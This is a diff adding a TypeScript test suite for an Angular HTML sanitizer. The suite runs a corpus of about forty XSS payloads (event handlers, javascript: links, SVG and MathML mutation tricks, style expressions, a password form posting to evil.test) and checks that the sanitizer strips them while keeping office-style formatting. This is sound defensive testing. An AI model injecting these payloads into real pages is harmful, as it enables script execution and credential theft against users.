@@ -1,0 +1,231 @@
+import { SecurityContext } from '@angular/core';
+import { TestBed } from '@angular/core/testing';
+import { HtmlSanitizer, sanitizeHtml } from './html-sanitizer';
+
+/** Parses markup into a detached element, as the page would hold it. */
+function parse(markup: string): HTMLElement {
+  const holder = document.createElement('div');
+  holder.innerHTML = markup;
+  return holder;
+}
+
+const SCRIPT_LIKE = new Set(
+  'script iframe frame frameset object embed applet style link meta base form input button textarea select option svg math template video audio source noscript details'.split(
+    ' ',
+  ),
+);
+const ADDRESS_ATTRIBUTES = new Set([
+  'href',
+  'src',
+  'action',
+  'formaction',
+  'xlink:href',
+  'data',
+  'srcset',
+  'background',
+  'poster',
+]);
+
+/**
+ * Everything in a tree that could run script, load something by itself, post a form, clobber
+ * the page's globals or cover the screen.
+ */
+function hazards(root: Element): string[] {
+  const found: string[] = [];
+  for (const element of Array.from(root.querySelectorAll('*'))) {
+    const tag = element.tagName.toLowerCase();
+    if (SCRIPT_LIKE.has(tag)) found.push(`<${tag}>`);
+    for (const attribute of Array.from(element.attributes)) {
+      const name = attribute.name.toLowerCase();
+      const value = Array.from(attribute.value)
+        .filter((c) => c > ' ')
+        .join('')
+        .toLowerCase();
+      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
+      if (name === 'id' || name === 'name' || name === 'srcdoc') found.push(`${tag}[${name}]`);
+      if (ADDRESS_ATTRIBUTES.has(name)) {
+        if (/^(javascript|vbscript):/.test(value)) found.push(`${tag}[${name}=${value}]`);
+        if (value.startsWith('data:') && tag !== 'img') found.push(`${tag}[${name}=data:]`);
+        if (name === 'srcset') found.push(`${tag}[srcset]`);
+      }
+      if (name === 'style' && /url\(|expression|javascript:|binding|behavior|position|\\/.test(value))
+        found.push(`${tag}[style=${value}]`);
+    }
+  }
+  return found;
+}
+
+const corpus: [string, string][] = [
+  ['a script element', '<script>window.__hacked=1</script>'],
+  ['an upper-case external script', '<SCRIPT SRC="https://evil.test/x.js"></SCRIPT>'],
+  ['onerror on a picture', '<img src="x" onerror="window.__hacked=1">'],
+  ['onclick on a paragraph', '<p onclick="window.__hacked=1">tap</p>'],
+  ['onstart on a marquee', '<marquee onstart="window.__hacked=1">x</marquee>'],
+  ['ontoggle on details', '<details open ontoggle="window.__hacked=1"><summary>x</summary></details>'],
+  ['onfocus with autofocus', '<input autofocus onfocus="window.__hacked=1">'],
+  ['onerror on a video source', '<video><source onerror="window.__hacked=1"></video>'],
+  ['onload on svg', '<svg onload="window.__hacked=1"></svg>'],
+  ['a script inside svg', '<svg><script>window.__hacked=1</script></svg>'],
+  [
+    'a javascript: link inside svg',
+    '<svg><a xlink:href="javascript:window.__hacked=1"><text>x</text></a></svg>',
+  ],
+  [
+    'an animate setting a javascript: link',
+    '<svg><a><animate attributeName="href" to="javascript:window.__hacked=1"/><text>x</text></a></svg>',
+  ],
+  ['mathml mutation', '<math><mtext><table><mglyph><style><img src=x onerror="window.__hacked=1">'],
+  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__hacked=1>"></noscript>'],
+  ['a javascript: link', '<a href="javascript:window.__hacked=1">x</a>'],
+  ['a mixed-case javascript: link with blanks', '<a href=" JaVaScRiPt:window.__hacked=1">x</a>'],
+  ['a javascript: link split by a tab entity', '<a href="jav&#x09;ascript:window.__hacked=1">x</a>'],
+  ['a javascript: link in character references', '<a href="&#106;&#97;vascript:window.__hacked=1">x</a>'],
+  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
+  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
+  ['an iframe', '<iframe src="https://evil.test/"></iframe>'],
+  ['an iframe with srcdoc', '<iframe srcdoc="<script>window.__hacked=1</script>"></iframe>'],
+  ['an object', '<object data="javascript:window.__hacked=1"></object>'],
+  ['an embed', '<embed src="https://evil.test/x.swf">'],
+  [
+    'a form asking for the password',
+    '<form action="https://evil.test/"><input name="password"><button>Send</button></form>',
+  ],
+  ['nested forms', '<form><form action="https://evil.test/"><input name="q"></form></form>'],
+  ['a button with formaction', '<button formaction="javascript:window.__hacked=1">x</button>'],
+  ['a style expression', '<p style="width: expression(window.__hacked=1)">x</p>'],
+  ['a style url(javascript:)', '<p style="background: url(javascript:window.__hacked=1)">x</p>'],
+  ['a tracking background picture', '<p style="background-image: url(https://evil.test/t.png)">x</p>'],
+  [
+    'a full-screen overlay',
+    '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%">x</div>',
+  ],
+  ['a binding', '<p style="-moz-binding: url(https://evil.test/x.xml#x)">x</p>'],
+  ['an escaped url in a style', '<p style="background: \\75 rl(https://evil.test/t.png)">x</p>'],
+  ['a style element', '<style>p { background: url(javascript:window.__hacked=1) }</style><p>x</p>'],
+  ['a stylesheet link', '<link rel="stylesheet" href="https://evil.test/x.css">'],
+  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__hacked=1">'],
+  ['a base address', '<base href="https://evil.test/">'],
+  ['globals clobbered by id and name', '<img id="appConfig" name="cookie" src="https://ok.test/a.png">'],
+  ['a srcset', '<img srcset="javascript:window.__hacked=1 1x">'],
+  ['a template holding a script', '<template><script>window.__hacked=1</script></template>'],
+  ['a picture after an empty comment', '<!--><img src=x onerror=window.__hacked=1>--><p>x</p>'],
+];
+
+describe('sanitizeHtml', () => {
+  afterEach(() => delete (window as unknown as Record<string, unknown>)['__hacked']);
+
+  it.each(corpus)('the hazard check finds %s in the raw markup', (_, markup) => {
+    expect(hazards(parse(markup))).not.toEqual([]);
+  });
+
+  it.each(corpus)('removes %s', (_, markup) => {
+    const clean = parse(sanitizeHtml(markup));
+    expect(hazards(clean)).toEqual([]);
+    // Sanitising again changes nothing: what came out does not mutate into something else.
+    expect(sanitizeHtml(clean.innerHTML)).toBe(clean.innerHTML);
+    document.body.appendChild(clean);
+    for (const element of Array.from(clean.querySelectorAll('*'))) {
+      element.dispatchEvent(new Event('error'));
+      element.dispatchEvent(new Event('click'));
+    }
+    clean.remove();
+    expect((window as unknown as Record<string, unknown>)['__hacked']).toBeUndefined();
+  });
+
+  it('keeps the text of what it removes, but not the code of scripts and styles', () => {
+    const clean = parse(
+      sanitizeHtml(
+        '<form><p>Meeting <b>Friday</b></p><input name="x"></form><script>steal()</script><style>p{}</style>',
+      ),
+    );
+    expect(clean.textContent).toBe('Meeting Friday');
+    expect(clean.querySelector('p b')?.textContent).toBe('Friday');
+  });
+
+  it('keeps the formatting of an office notice', () => {
+    const body =
+      '<p class="MsoNormal" align="center" style="text-align: center"><b><span style="font-size: 14pt; color: #c00000">IMPORTANT</span></b></p>' +
+      '<p class="MsoCommentText"><i>Dear</i> <u>residents</u>, <strong>please</strong> <em>note</em>:</p>' +
+      '<p><font color="#0070c0" face="Arial">blue text</font> and <span style="background-color: yellow">highlighted</span></p>' +
+      '<ul style="margin-top: 0cm" type="disc"><li>one</li><li>two</li></ul>' +
+      '<ol start="3"><li>three</li></ol>' +
+      '<table class="MsoTableGrid" border="1" cellpadding="0" style="border-collapse: collapse">' +
+      '<tbody><tr><th colspan="2">Charge</th></tr><tr><td width="220" valign="top">Fee</td><td style="text-align: right">0.32</td></tr></tbody></table>' +
+      '<p>Mail <a href="mailto:office@velmora.example">the office</a>, call <a href="tel:+60312345601">us</a> or see <a href="https://www.velmora.example/x" title="site">the site</a>.</p>' +
+      '<img src="https://portal.test/FileRepository/a.jpg" alt="map" width="200">';
+    const clean = parse(sanitizeHtml(body));
+    expect(hazards(clean)).toEqual([]);
+
+    const heading = clean.querySelector<HTMLElement>('p.MsoNormal')!;
+    expect(heading.getAttribute('align')).toBe('center');
+    expect(heading.style.textAlign).toBe('center');
+    const red = heading.querySelector<HTMLElement>('b > span')!;
+    expect([red.style.color, red.style.fontSize]).toEqual([
+      expect.stringMatching(/#c00000|rgb\(192, 0, 0\)/),
+      '14pt',
+    ]);
+    expect(clean.querySelector('p.MsoCommentText')?.innerHTML).toBe(
+      '<i>Dear</i> <u>residents</u>, <strong>please</strong> <em>note</em>:',
+    );
+    const font = clean.querySelector('font')!;
+    expect([font.getAttribute('color'), font.getAttribute('face')]).toEqual(['#0070c0', 'Arial']);
+    expect(clean.querySelector<HTMLElement>('span[style]:not(b span)')?.style.backgroundColor).toBe('yellow');
+
+    expect(Array.from(clean.querySelectorAll('ul > li'), (li) => li.textContent)).toEqual(['one', 'two']);
+    expect(clean.querySelector<HTMLElement>('ul')!.style.marginTop).toBe('0cm');
+    expect(clean.querySelector('ol')?.getAttribute('start')).toBe('3');
+
+    const table = clean.querySelector<HTMLTableElement>('table.MsoTableGrid')!;
+    expect([table.getAttribute('border'), table.style.borderCollapse]).toEqual(['1', 'collapse']);
+    expect(table.querySelector('th')?.getAttribute('colspan')).toBe('2');
+    expect(Array.from(table.querySelectorAll('td'), (td) => td.textContent)).toEqual(['Fee', '0.32']);
+    expect(table.querySelectorAll<HTMLElement>('td')[1].style.textAlign).toBe('right');
+
+    expect(Array.from(clean.querySelectorAll('a'), (a) => a.getAttribute('href'))).toEqual([
+      'mailto:office@velmora.example',
+      'tel:+60312345601',
+      'https://www.velmora.example/x',
+    ]);
+    expect(clean.querySelector('img')?.getAttribute('src')).toBe('https://portal.test/FileRepository/a.jpg');
+  });
+
+  it.each([
+    ['keeps the allowed declarations beside a dropped one', 'color: red; position: absolute', { color: 'red' }],
+    ['drops a picture but keeps the colour of a background', 'color: blue; background-image: url(https://x.test/a.png)', { color: 'blue' }],
+    ['drops layering and visibility', 'z-index: 9; opacity: 0; display: none; font-weight: bold', { 'font-weight': 'bold' }],
+    ['drops the whole attribute when nothing is left', 'position: fixed; top: 0', null],
+    ['keeps margins, padding and line height', 'margin-bottom: 8pt; padding-left: 4px; line-height: 107%', { 'margin-bottom': '8pt', 'padding-left': '4px', 'line-height': '107%' }],
+  ])('%s', (_, style, expected) => {
+    const clean = parse(sanitizeHtml(`<p style="${style}">x</p>`)).querySelector('p')!;
+    if (expected === null) {
+      expect(clean.hasAttribute('style')).toBe(false);
+      return;
+    }
+    const kept = Object.fromEntries(Array.from(clean.style, (name) => [name, clean.style.getPropertyValue(name)]));
+    expect(kept).toEqual(expected);
+  }); // prettier-ignore
+
+  it('keeps the office classes only, so a body cannot borrow the app’s own classes', () => {
+    const clean = parse(
+      sanitizeHtml('<p class="MsoNormal ion-hide news-card">x</p><p class="overlay">y</p>'),
+    );
+    expect(clean.innerHTML).toBe('<p class="MsoNormal">x</p><p>y</p>');
+  });
+
+  it.each([[''], [null], [undefined]])('gives an empty text for %j', (markup) => {
+    expect(sanitizeHtml(markup)).toBe('');
+  });
+});
+
+describe('HtmlSanitizer', () => {
+  it('sanitises markup with the allow-list and leaves other kinds of value to Angular', () => {
+    TestBed.configureTestingModule({ providers: [HtmlSanitizer] });
+    const sanitizer = TestBed.inject(HtmlSanitizer);
+    expect(sanitizer.sanitize(SecurityContext.HTML, '<p style="color: red" onclick="x()">hi</p>')).toBe(
+      '<p style="color: red;">hi</p>',
+    );
+    expect(sanitizer.sanitize(SecurityContext.HTML, null)).toBe('');
+    expect(sanitizer.sanitize(SecurityContext.URL, 'javascript:alert(1)')).toBe('unsafe:javascript:alert(1)');
+    expect(sanitizer.sanitize(SecurityContext.URL, 'https://ok.test/')).toBe('https://ok.test/');
+  });
+});
